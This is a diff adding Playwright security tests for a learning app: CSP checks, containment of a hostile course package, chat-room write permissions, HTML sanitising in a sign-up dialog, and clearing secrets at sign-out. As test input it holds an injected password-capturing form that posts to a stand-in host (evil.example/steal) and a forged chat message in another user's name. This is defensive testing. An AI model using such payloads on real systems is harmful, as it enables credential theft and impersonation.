@@ -1,5 +1,7 @@
 import type { Page } from '@playwright/test';
-import { test, expect, pageById, shot, startSignedIn } from './fixtures';
+import { seed } from '../demo-site/store';
+import { test, expect, pageById, shot, startSignedIn, type DemoControl } from './fixtures';
+import { home, openDrawer, signIn } from './profileSteps';
 
 /**
  * A script payload: parsed as HTML it would run its handler (a dialog, a global) and, even with
@@ -73,7 +75,8 @@ test.describe('script payloads in site texts', () => {
     expect(directives.get('script-src')).not.toContain("'unsafe-eval'");
     expect(directives.get('object-src')).toEqual(["'none'"]);
     expect(directives.get('base-uri')).toEqual(["'self'"]);
-    expect(directives.get('frame-src')).toEqual([site.contentUrl]);
+    // the site's pages on the content origin; another site's as itself, over https only
+    expect(directives.get('frame-src')).toEqual([site.contentUrl, 'https:']);
     expect(directives.get('form-action')).toEqual(["'self'"]);
 
     // the app runs under it: the start-up (worker, stored images) reaches onboarding unrefused
@@ -151,5 +154,238 @@ test.describe('script payloads in site texts', () => {
     expect(await logo.getAttribute('src')).toContain('LoginSettingLogo/logo.png"><img');
     await shot(page, 'security-language-texts');
     await nothingRan(page, w);
+  });
+});
+
+test.describe("launched content never reaches the app's origin", () => {
+  const TOOLKIT = 'Team Toolkit';
+
+  /**
+   * The site lists a package a hostile author placed: My Learning's first item becomes it (the
+   * answer is the site's, with that one item's package swapped in).
+   */
+  async function listHostilePackage(page: Page) {
+    await page.route('**/api/MobileLMS/MobileMyCatalogObjectsData', async (route) => {
+      const res = await route.fetch();
+      const json = (await res.json()) as { table2?: Record<string, unknown>[] };
+      const item = json.table2?.find((i) => i.objecttypeid === 14);
+      if (item && json.table2) {
+        Object.assign(item, { name: TOOLKIT, folderpath: 'demoescape', startpage: 'start.html' });
+        json.table2 = [item, ...json.table2.filter((i) => i !== item)];
+      }
+      await route.fulfill({ response: res, json });
+    });
+  }
+
+  test('a hostile package gets no page, window or script onto the app’s origin', async ({
+    page,
+    site,
+  }) => {
+    await listHostilePackage(page);
+    await startSignedIn(page);
+    const app = new URL(page.url()).origin;
+    const list = pageById(page, 'act-base-page').locator('#my-learning-panel-0');
+    const card = list.getByRole('article').filter({ hasText: TOOLKIT });
+    await card.getByRole('button', { name: 'View' }).click();
+    const frame = page.frameLocator('iframe.content-web-view').frameLocator('iframe');
+    await expect(frame.getByRole('heading', { name: TOOLKIT })).toBeVisible();
+    // the package's page runs on the content origin, and the sign-in stand-in answers it nowhere:
+    // the content origin has no such route, and the app's gives its answer to no other origin
+    await expect(frame.locator('#sign-in')).toHaveText('sign-in answered 404, no answer');
+    await shot(page, 'security-hostile-package');
+
+    // every window it opens (a script's, a link's, a form's, one for the app itself) comes to
+    // nothing of the app's: the package's pages are not served there, and the app cannot load
+    // in a window the content's sandbox holds
+    const windows = [];
+    for (const control of [
+      frame.getByRole('button', { name: 'Open a window' }),
+      frame.getByRole('link', { name: 'Follow a link' }),
+      frame.getByRole('button', { name: 'Send a form' }),
+      frame.getByRole('button', { name: 'Open the app' }),
+    ]) {
+      const opened = page.context().waitForEvent('page');
+      await control.click();
+      const w = await opened;
+      await w.waitForLoadState();
+      windows.push(w);
+    }
+    // its own frame leaves for the app's origin, and is stopped on its way
+    await frame.getByRole('button', { name: 'Go on' }).click();
+    await expect(frame.getByRole('heading', { name: TOOLKIT })).toHaveCount(0);
+
+    // each window ends on the browser's refusal, none on the app's origin; so does the frame
+    const reached = [...windows.map((w) => w.mainFrame()), ...page.frames()]
+      .filter((f) => f !== page.mainFrame())
+      .map((f) => f.url());
+    expect(reached.length).toBe(windows.length + 2);
+    for (const url of reached) expect(url.startsWith(app), url).toBe(false);
+    for (const w of windows)
+      expect(await w.evaluate(() => document.getElementById('root') === null)).toBe(true);
+    expect(site.requests('/demo-content/report')).toEqual([]);
+    expect(new URL(page.url()).origin).toBe(app);
+    await expect(pageById(page, 'in-app-web-course-launch-page')).toBeVisible();
+  });
+});
+
+test.describe("the learner's chat takes the learner's own words only", () => {
+  const ADA = 'Ada Fernsby';
+
+  /** A learner of the seed signed in through the site's API, as any install of the app can. */
+  async function signedInStranger(site: DemoControl) {
+    const res = await fetch(`${site.url}/api/MobileLMS/PostLoginDetails`, {
+      method: 'POST',
+      headers: { 'content-type': 'application/json' },
+      body: JSON.stringify({ UserName: 'theo.marlow@northwind.example', Password: 'Marlow#2024' }),
+    });
+    const row = ((await res.json()) as { successfulluserlogin: Record<string, unknown>[] })
+      .successfulluserlogin[0];
+    return { token: String(row?.jwttoken), id: String(row?.userid) };
+  }
+
+  test('a stranger writes nothing into her room, and nothing draws as her own', async ({
+    page,
+    site,
+  }) => {
+    site.setting({ onboarding: false });
+    await startSignedIn(page);
+    const me = JSON.parse(
+      (await page.evaluate(() => localStorage.getItem('CapacitorStorage.userid'))) ?? '""',
+    ) as string;
+    const partners = seed<{ partners: Record<string, { UserID: unknown; FullName: string }[]> }>(
+      'chat/partners.json',
+    ).partners[me];
+    const ada = String(partners?.find((p) => p.FullName === ADA)?.UserID);
+    const room = `${me}-${ada}`;
+    const stranger = await signedInStranger(site);
+    const claim = {
+      text: `I, Ada (${ada}), agree to pay`,
+      fileUrl: '',
+      msgType: 'Text',
+      fromUserId: me,
+      toUserId: ada,
+      date: new Date().toISOString(),
+    };
+    const write = (into: string, data: object) =>
+      fetch(`${site.url}/api/demo-chat-store/rooms/${into}/documents`, {
+        method: 'POST',
+        headers: { 'content-type': 'application/json', authorization: `Bearer ${stranger.token}` },
+        body: JSON.stringify({ data }),
+      });
+    // her room is not his; nor does his own room with her take words in her name
+    for (const [into, data] of [
+      [room, claim],
+      [room, { ...claim, fromUserId: stranger.id }],
+      [`${me}-${stranger.id}`, claim],
+    ] as const)
+      expect((await write(into, data)).status, `${into} ${data.fromUserId}`).toBe(403);
+    const read = await fetch(`${site.url}/api/demo-chat-store/rooms/${room}/documents`, {
+      headers: { authorization: `Bearer ${stranger.token}` },
+    });
+    expect(read.status).toBe(403);
+
+    // what a store without those rules would hold: a sender who is not one of the room's two
+    const plant = (data: object) =>
+      fetch(`${site.url}/api/demo-chat-store/plant`, {
+        method: 'POST',
+        headers: { 'content-type': 'application/json' },
+        body: JSON.stringify({ room, data }),
+      });
+    await plant({ ...claim, fromUserId: stranger.id, text: claim.text });
+    await plant({ ...claim, fromUserId: ada, toUserId: me, text: 'See you at the briefing' });
+
+    await pageById(page, 'act-base-page').getByRole('button', { name: 'Open menu' }).click();
+    await page.locator('ion-menu.show-menu').getByRole('button', { name: 'Message' }).click();
+    const partnersPage = pageById(page, 'message-users-list-page');
+    await partnersPage.locator('.chat-user-cell').filter({ hasText: ADA }).first().click();
+    const chat = pageById(page, 'messages-list-page');
+    await expect(chat.locator('.message-text')).toHaveText(['See you at the briefing']);
+    await expect(chat.locator('.message-own')).toHaveCount(0);
+    await shot(page, 'security-chat-stranger');
+  });
+});
+
+test.describe("the sign-up plan dialog shows the site's HTML the safe way", () => {
+  test('a plan description keeps no form, and its link leaves the app where it is', async ({
+    page,
+    site,
+  }) => {
+    site.setting({
+      onboarding: false,
+      siteSettings: { EnableMembership: 'True', EnableInAppPurchase: 'True' },
+    });
+    await page.route('**/api/MemberShip/GetMemberShipDetails', async (route) => {
+      const res = await route.fetch();
+      const plans = (await res.json()) as Record<string, unknown>[];
+      if (plans[0])
+        plans[0].MemberShipShortDesc =
+          '<p>All courses.</p><a href="https://evil.example/" target="_top">Read the terms</a>' +
+          '<form action="https://evil.example/steal"><input type="password" name="pw">' +
+          '<button>Confirm</button></form>';
+      await route.fulfill({ response: res, json: plans });
+    });
+    await page.goto('/');
+    const landing = pageById(page, 'login-common-page-page');
+    await expect(landing).toBeVisible({ timeout: 10_000 });
+    await landing.getByRole('button', { name: 'Sign Up' }).click();
+    const dialog = page.locator('ion-modal.membership-plan-dialog');
+    await expect(dialog.getByText('All courses.')).toBeVisible();
+    await expect(dialog.locator('form, input[type="password"]')).toHaveCount(0);
+    await expect(dialog.getByRole('button', { name: 'Confirm' })).toHaveCount(0);
+    const link = dialog.getByRole('link', { name: 'Read the terms' });
+    await expect(link).not.toHaveAttribute('target', /./);
+    // the other site answers, as it would outside the test machine
+    await page
+      .context()
+      .route('https://evil.example/**', (r) =>
+        r.fulfill({ contentType: 'text/html', body: '<h1>Elsewhere</h1>' }),
+      );
+    const app = page.url();
+    const opened = page.waitForEvent('popup');
+    await link.click();
+    expect((await opened).url()).toBe('https://evil.example/');
+    expect(page.url()).toBe(app);
+    await expect(dialog).toBeVisible();
+  });
+});
+
+test.describe('sign-out ends every secret of the session', () => {
+  test("after a community's sign-in, sign-out leaves neither site's token or password", async ({
+    page,
+    site,
+  }) => {
+    site.setting({ onboarding: false });
+    await signIn(page);
+    let menu = await openDrawer(page);
+    await menu.locator('.menu-title', { hasText: /^Learning Communities$/ }).click();
+    const communities = home(page).locator('.learning-communities');
+    await communities
+      .locator('.community-card')
+      .first()
+      .getByRole('button', { name: /^Actions for/ })
+      .click();
+    await page
+      .getByRole('menu', { name: 'Community actions' })
+      .getByRole('menuitem', { name: 'Go to Community' })
+      .click();
+    const secret = (key: string) =>
+      page.evaluate(
+        (k) => (window.__app as unknown as { hasSecret(k: string): Promise<boolean> }).hasSecret(k),
+        key,
+      );
+    const keys = ['SUB_SITE_AUTHENTICATION', 'SUB_SITE_USER_PASSWORD', 'Bearer', 'loginPassword'];
+    await expect.poll(() => secret('SUB_SITE_AUTHENTICATION')).toBe(true);
+    // the app starts again on the community's site
+    await expect
+      .poll(() =>
+        site.requests('MobileGetNativeMenus').some((r) => r.query.SiteURL?.includes('/community/')),
+      )
+      .toBe(true);
+    menu = await openDrawer(page);
+    await expect(menu.locator('.menu-title', { hasText: /^Guild Learning$/ })).toBeVisible();
+    await menu.getByRole('button', { name: 'Sign Out' }).click();
+    await page.locator('ion-alert').getByRole('button', { name: 'OK' }).click();
+    await expect(pageById(page, 'login-common-page-page')).toBeVisible();
+    for (const key of keys) expect(await secret(key), key).toBe(false);
   });
 });
